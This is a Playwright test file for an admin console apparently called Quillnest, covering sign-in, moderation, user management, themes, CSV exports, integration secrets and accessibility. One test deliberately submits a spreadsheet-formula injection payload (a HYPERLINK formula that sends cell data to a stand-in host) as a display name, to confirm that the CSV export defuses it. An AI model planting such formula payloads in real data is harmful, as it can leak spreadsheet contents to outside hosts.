import { readFileSync } from 'node:fs';
import { test, expect, expectAccessible, signInAs, DEMO_PASSWORD } from './fixtures';
import type { Page } from '@playwright/test';

async function signInThroughConsole(page: Page, email: string) {
  await page.goto('/admin/login');
  await page.getByLabel('Work email').fill(email);
  await page.getByLabel('Password', { exact: true }).fill(DEMO_PASSWORD);
  await page.getByLabel('Password', { exact: true }).press('Enter');
}

const consoleNav = (page: Page) => page.getByRole('navigation', { name: 'Console', exact: true });

test.describe('staff sign-in and the console frame', () => {
  for (const [email, home] of [
    ['admin@quillnest.test', /\/admin$/],
    ['mod@quillnest.test', /\/admin$/],
    ['it@quillnest.test', /\/admin\/integrations$/],
    ['super@quillnest.test', /\/admin$/],
  ] as const) {
    test(`${email} lands on their staff home`, async ({ page, fake }) => {
      void fake;
      await signInThroughConsole(page, email);
      await expect(page).toHaveURL(home);
      await expect(page.getByRole('heading', { level: 1 })).toBeVisible();
    });
  }

  test('the sign-in screen checks the form and refuses a member without keeping their session', async ({
    page,
    fake,
  }) => {
    await page.goto('/admin/login');
    await expectAccessible(page, 'staff sign-in');
    await page.getByLabel('Work email').fill('ava@quillnest');
    await page.getByRole('button', { name: 'Sign in' }).click();
    await expect(page.getByRole('alert')).toHaveText("That email doesn't look right.");
    // Enter in the e-mail field sends nothing.
    await page.getByLabel('Work email').fill('  ava@quillnest.test  ');
    await page.getByLabel('Work email').press('Enter');
    await expect(page.getByRole('alert')).toHaveText("That email doesn't look right.");
    await page.getByRole('button', { name: 'Show password' }).click();
    await expect(page.getByLabel('Password', { exact: true })).toHaveAttribute('type', 'text');
    await page.getByLabel('Password', { exact: true }).fill(DEMO_PASSWORD);
    await page.getByRole('button', { name: 'Sign in' }).click();
    await expect(page.getByRole('alert')).toHaveText('This account does not have admin access.');
    await expect(page).toHaveURL(/\/admin\/login$/);
    const login = (await fake.log()).find((r) => r.path === '/auth/login');
    expect(login?.body).toEqual({ email: 'ava@quillnest.test', password: DEMO_PASSWORD, portal: 'admin' });
    await expect.poll(async () => (await fake.log()).some((r) => r.path === '/auth/logout')).toBe(true);
    expect((await page.request.get('/api/auth/me')).status()).toBe(401);
  });

  test('a moderator sees the eight sections, searches users from the header and logs out', async ({
    page,
    fake,
  }) => {
    void fake;
    await signInAs(page, 'mod@quillnest.test');
    await page.goto('/admin');
    const links = consoleNav(page).getByRole('link');
    await expect(links).toHaveText([
      'Dashboard',
      'Moderation',
      'Users',
      'Content',
      'Themes',
      'Badge Management',
      'Analytics',
      'Settings',
      'New report',
    ]);
    await expect(consoleNav(page).getByRole('link', { name: 'Dashboard' })).toHaveAttribute(
      'aria-current',
      'page',
    );
    await expectAccessible(page, 'dashboard');

    await page.getByRole('searchbox', { name: 'Admin global search' }).fill('  mira m ');
    await page.getByRole('searchbox', { name: 'Admin global search' }).press('Enter');
    await expect(page).toHaveURL(/\/admin\/users\?q=mira%20m$/);
    await expect(page.getByRole('searchbox', { name: 'Search users' })).toHaveValue('mira m');
    await expect(consoleNav(page).getByRole('link', { name: 'Users' })).toHaveAttribute(
      'aria-current',
      'page',
    );
    await expect(consoleNav(page).getByRole('link', { name: 'Dashboard' })).not.toHaveAttribute(
      'aria-current',
      'page',
    );

    await page.getByRole('button', { name: 'Admin profile menu' }).click();
    await page.getByRole('banner').getByRole('button', { name: 'Logout' }).click();
    const dialog = page.getByRole('dialog', { name: 'Log out of Quillnest Admin?' });
    await expectAccessible(page, 'logout confirmation');
    await dialog.getByRole('button', { name: 'Log out' }).click();
    await expect(page).toHaveURL(/\/admin\/login$/);
    expect((await page.request.get('/api/admin/session')).status()).toBe(401);
  });

  test('a superadmin sees integrations last; an IT admin is held on integrations', async ({ page, fake }) => {
    void fake;
    await signInAs(page, 'super@quillnest.test');
    await page.goto('/admin/settings');
    await expect(consoleNav(page).getByRole('link')).toHaveCount(10);
    await expect(consoleNav(page).getByRole('link').nth(8)).toHaveText('Integrations');

    await signInAs(page, 'it@quillnest.test');
    for (const path of ['/admin', '/admin/users', '/admin/integrations/']) {
      await page.goto(path);
      await expect(page).toHaveURL(/\/admin\/integrations$/);
    }
    await expect(consoleNav(page).getByRole('link')).toHaveText(['Integrations']);
    await expect(page.getByRole('searchbox', { name: 'Admin global search' })).toHaveCount(0);
    await expect(page.getByRole('link', { name: 'New report' })).toHaveCount(0);
  });

  test('on a narrow screen the sections scroll in a row and the header search is hidden', async ({
    page,
    fake,
  }) => {
    void fake;
    await page.setViewportSize({ width: 420, height: 800 });
    await signInAs(page, 'admin@quillnest.test');
    await page.goto('/admin/moderation');
    await expect(consoleNav(page)).toBeHidden();
    const row = page.getByRole('navigation', { name: 'Console sections' });
    await expect(row.getByRole('link', { name: 'Moderation' })).toHaveAttribute('aria-current', 'page');
    await expect(page.getByRole('searchbox', { name: 'Admin global search' })).toBeHidden();
    await expectAccessible(page, 'narrow moderation');
  });
});

test.describe('console screens', () => {
  test('a moderator warns from the queue and the report stays in progress', async ({ page, fake }) => {
    await signInAs(page, 'mod@quillnest.test');
    await page.goto('/admin/moderation');
    await expect(page.getByText('3 OPEN')).toBeVisible();
    const queue = page.getByRole('region', { name: 'Report queue' });
    await queue.getByRole('button', { name: /Harassment/ }).click();
    await expect(queue.getByRole('button', { name: /Harassment/ })).toHaveAttribute('aria-current', 'true');
    await expect(queue.getByText('1 prior report in queue')).toHaveCount(2);
    await page.getByLabel('Internal moderator notes').fill('Second report on this post.');
    await expectAccessible(page, 'moderation');
    await page.getByRole('button', { name: 'Warn user' }).click();
    await expect(page.getByRole('status')).toHaveText('Warning sent. The report stays in progress.');
    await expect(page.getByLabel('Internal moderator notes')).toHaveValue('');
    const resolve = (await fake.log()).find((r) => r.path === '/admin/reports/r2/resolve');
    expect(resolve?.body).toEqual({ action: 'warn' });
    // The open filter reads the service again: the warned report now shows under In progress.
    await page.getByRole('button', { name: 'In progress', exact: true }).click();
    await expect(queue.getByRole('button', { name: /Harassment/ })).toBeVisible();
  });

  test('an admin suspends a member from the actions menu and invites a new one', async ({ page, fake }) => {
    await signInAs(page, 'admin@quillnest.test');
    await page.goto('/admin/users');
    const table = page.getByRole('table');
    await expect(table.getByText('Current admin')).toBeVisible();
    await page.getByRole('button', { name: 'Actions for @mira.m' }).click();
    const menu = page.getByRole('menu', { name: 'Actions for @mira.m' });
    await expect(menu).toBeVisible();
    await expectAccessible(page, 'users with the actions menu');
    await menu.getByRole('menuitem', { name: 'Suspend' }).click();
    await expect(page.getByRole('status')).toHaveText('Applied "suspend" to @mira.m.');
    const row = table.getByRole('row').filter({ hasText: '@mira.m' });
    await expect(row.getByText('SUSPENDED')).toBeVisible();
    await expect(
      page.getByRole('complementary', { name: 'User details' }).getByText('Suspended', { exact: true }),
    ).toBeVisible();
    expect((await fake.log()).find((r) => r.path === '/admin/users/u5/action')?.body).toEqual({
      action: 'suspend',
    });

    await page.getByRole('button', { name: 'Invite User' }).click();
    const dialog = page.getByRole('dialog', { name: 'Invite user' });
    await dialog.getByLabel('Display name').fill('Nila Ray');
    await dialog.getByLabel('Email').fill('nila@undeliverable.test');
    await expectAccessible(page, 'invite dialog');
    await dialog.getByRole('button', { name: 'Send invitation' }).click();
    await expect(dialog).toBeHidden();
    await expect(page.getByRole('alert')).toHaveText(
      'Account @nila was created, but the invitation email could not be delivered. Check SMTP in Integrations.',
    );
  });

  test('the users CSV keeps member text as text', async ({ page, fake }) => {
    void fake;
    await signInAs(page, 'admin@quillnest.test');
    const invited = await page.request.post('/api/admin/users/invite', {
      data: { email: 'formula@quillnest.test', displayName: '=HYPERLINK("http://x.test/?"&A1,"open")' },
    });
    expect(invited.ok()).toBe(true);
    await page.goto('/admin/users?q=formula');
    await expect(page.getByRole('table').getByText('@formula')).toBeVisible();
    const [download] = await Promise.all([
      page.waitForEvent('download'),
      page.getByRole('button', { name: 'Export CSV' }).click(),
    ]);
    expect(download.suggestedFilename()).toMatch(/^quillnest-users-\d{4}-\d{2}-\d{2}\.csv$/);
    const text = readFileSync(await download.path(), 'utf8');
    expect(text.split('\n')).toEqual([
      'id,displayName,username,email,phone,status,role,verified,postsCount,createdAt',
      expect.stringMatching(
        /^m\d+,"'=HYPERLINK\(""http:\/\/x\.test\/\?""&A1,""open""\)",formula,formula@quillnest\.test,,active,user,no,0,\d{4}-/,
      ),
    ]);
  });

  test('a theme edit is saved, and a broken colour is refused before sending', async ({ page, fake }) => {
    await signInAs(page, 'admin@quillnest.test');
    await page.goto('/admin/themes');
    await expect(page.getByText('Showing 13 of 13 loaded themes')).toBeVisible();
    await page
      .getByRole('row')
      .filter({ has: page.getByText('Midnight', { exact: true }) })
      .getByRole('button', { name: 'Edit' })
      .click();
    const editor = page.getByRole('complementary', { name: 'Theme editor' });
    await editor.getByLabel('Name').fill('Midnight Blue');
    await editor.getByLabel('ACCENT hex value').fill('#12');
    await expect(editor.getByLabel('ACCENT color')).toHaveValue('#4f46e5');
    await editor.getByRole('button', { name: 'Save changes' }).click();
    await expect(editor.getByRole('alert')).toHaveText(
      'The ACCENT colour must be # followed by six hexadecimal digits.',
    );
    expect((await fake.log()).some((r) => r.method === 'PATCH')).toBe(false);
    await editor.getByLabel('ACCENT hex value').fill('#3355FF');
    await expectAccessible(page, 'theme editor');
    await editor.getByRole('button', { name: 'Save changes' }).click();
    await expect(editor.getByRole('status')).toHaveText('Changes saved.');
    await expect(page.getByRole('row').filter({ hasText: 'Midnight Blue' })).toBeVisible();
    const patch = (await fake.log()).find((r) => r.method === 'PATCH' && r.path === '/admin/themes/midnight');
    expect(patch?.body).toMatchObject({ name: 'Midnight Blue', palette: { accent: '#3355FF' } });
    expect(patch?.body).not.toHaveProperty('themeId');
    expect(patch?.body).not.toHaveProperty('_id');
  });

  test('the community report downloads once on arrival, and again from the New report link', async ({
    page,
    fake,
  }) => {
    void fake;
    await signInAs(page, 'admin@quillnest.test');
    const first = page.waitForEvent('download');
    await page.goto('/admin/analytics?download=1');
    const download = await first;
    expect(download.suggestedFilename()).toMatch(/^quillnest-community-report-\d{4}-\d{2}-\d{2}\.csv$/);
    const lines = readFileSync(await download.path(), 'utf8').split('\n');
    expect(lines[0]).toMatch(/^Quillnest Community Analytics,\d{4}-\d{2}-\d{2}T/);
    expect(lines.slice(1, 8)).toEqual([
      '',
      'Metric,Value',
      'Total users,15',
      expect.stringMatching(/^Monthly active users,\d+$/),
      expect.stringMatching(/^Posts created,\d+$/),
      'Retention rate,42.5%',
      '',
    ]);
    expect(lines).toContain('Date,Posts,New members');
    expect(lines.length).toBeGreaterThan(40);
    await expect(page).toHaveURL(/\/admin\/analytics$/);
    await expect(page.getByText('Retention rate')).toBeVisible();
    await expectAccessible(page, 'analytics');

    const again = page.waitForEvent('download');
    await page.getByRole('link', { name: 'New report' }).click();
    await again;
    await expect(page).toHaveURL(/\/admin\/analytics$/);
  });

  test('integration secrets are write-only: typed, sent once, never shown again', async ({ page, fake }) => {
    await signInAs(page, 'super@quillnest.test');
    await page.goto('/admin/integrations');
    const card = page.getByRole('region', { name: 'OpenAI' });
    const key = card.getByLabel('API key');
    await expect(key).toHaveAttribute('type', 'password');
    await expect(key).toHaveAttribute('autocomplete', 'new-password');
    await expect(key).toHaveValue('');
    await expectAccessible(page, 'integrations');
    await key.fill('sk-test-very-secret-123');
    expect(await page.content()).not.toContain('sk-test-very-secret-123');
    await card.getByRole('button', { name: 'Save override' }).click();
    await expect(page.getByRole('status').first()).toHaveText(
      'OpenAI saved. Values are never returned to this page.',
    );
    await expect(card.getByText('Configured · Database Override')).toBeVisible();
    await expect(card.getByText('Version 2')).toBeVisible();
    await expect(card.getByLabel('API key')).toHaveValue('');
    expect(await page.content()).not.toContain('sk-test-very-secret-123');
    const list = await (await page.request.get('/api/admin/integrations')).text();
    expect(list).not.toContain('sk-test-very-secret-123');
    const patch = (await fake.log()).find(
      (r) => r.method === 'PATCH' && r.path === '/admin/integrations/openai',
    );
    expect(patch?.body).toEqual({
      expectedVersion: 1,
      enabled: true,
      values: { apiKey: 'sk-test-very-secret-123' },
    });

    // Reset asks the browser's own confirmation and sends the version it loaded.
    page.once('dialog', (d) => {
      expect(d.message()).toBe('Remove the OpenAI database override and return to environment fallback?');
      void d.accept();
    });
    await card.getByRole('button', { name: 'Reset to env' }).click();
    await expect(page.getByRole('status').first()).toHaveText(
      'OpenAI override cleared. Environment fallback is active.',
    );
    const reset = (await fake.log()).find(
      (r) => r.method === 'DELETE' && r.path === '/admin/integrations/openai',
    );
    expect(reset?.body).toEqual({ expectedVersion: 2, confirmation: 'DELETE' });
    await expect(card.getByRole('button', { name: 'Reset to env' })).toBeDisabled();
  });

  test('a stale version asks to review and save again, keeping what was typed', async ({ page, fake }) => {
    await signInAs(page, 'super@quillnest.test');
    await page.goto('/admin/integrations');
    const card = page.getByRole('region', { name: 'SMTP' });
    await card.getByLabel('Port').fill('587');
    await fake.fail({
      method: 'PATCH',
      path: '/admin/integrations/smtp',
      mode: 'error',
      status: 409,
      message: 'stale',
      times: 1,
    });
    await card.getByRole('button', { name: 'Save override' }).click();
    await expect(page.getByRole('alert')).toHaveText(
      'SMTP changed elsewhere. The metadata was refreshed; review your fields and save again.',
    );
    await expect(card.getByLabel('Port')).toHaveValue('587');
    await card.getByRole('button', { name: 'Save override' }).click();
    await expect(page.getByRole('status').first()).toHaveText(
      'SMTP saved. Values are never returned to this page.',
    );
    const patches = (await fake.log()).filter(
      (r) => r.method === 'PATCH' && r.path === '/admin/integrations/smtp',
    );
    expect(patches.at(-1)?.body).toEqual({ expectedVersion: 1, enabled: true, values: { port: 587 } });
  });

  // One test per screen, so each scan has the whole time budget to itself.
  for (const [path, heading] of [
    ['/admin', 'Admin'],
    ['/admin/moderation', 'Moderation Queue'],
    ['/admin/users', 'User Directory'],
    ['/admin/content', 'Content'],
    ['/admin/themes', 'Theme Store'],
    ['/admin/badges', 'Badge Configuration'],
    ['/admin/analytics', 'Community Analytics'],
    ['/admin/settings', 'Settings'],
    ['/admin/integrations', 'Integrations'],
  ]) {
    test(`${path} passes an accessibility scan`, async ({ page, fake }) => {
      void fake;
      await signInAs(page, 'super@quillnest.test');
      await page.goto(path);
      await expect(page.getByRole('heading', { level: 1, name: heading, exact: true })).toBeVisible();
      await page.waitForLoadState('networkidle');
      await expectAccessible(page, path);
    });
  }
});
